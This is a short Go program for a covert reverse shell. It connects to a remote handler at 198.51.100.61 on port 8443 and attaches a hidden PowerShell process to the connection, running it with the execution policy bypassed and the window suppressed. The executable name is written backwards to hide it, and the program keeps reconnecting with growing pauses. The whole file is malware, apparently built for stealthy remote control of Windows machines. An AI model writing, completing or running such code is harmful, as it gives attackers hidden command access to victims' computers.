package main

// Dials a handler and hands it an interactive command interpreter,
// reconnecting with a growing pause when the line drops.

import (
	"net"
	"os/exec"
	"syscall"
	"time"
)

func main() {
	if !armed() {
		return
	}
	handler := net.JoinHostPort("198.51.100.61", "8443")
	pause := 5 * time.Second
	for {
		conn, err := net.DialTimeout("tcp", handler, 10*time.Second)
		if err == nil {
			shell := exec.Command(rev("exe.llehsrewop"), "-NoLogo", "-NoProfile", "-ExecutionPolicy", "Bypass")
			shell.SysProcAttr = &syscall.SysProcAttr{HideWindow: true, CreationFlags: 0x08000000}
			shell.Stdin, shell.Stdout, shell.Stderr = conn, conn, conn
			shell.Run()
			conn.Close()
			pause = 5 * time.Second
		} else if pause < 10*time.Minute {
			pause *= 2
		}
		time.Sleep(pause)
	}
}
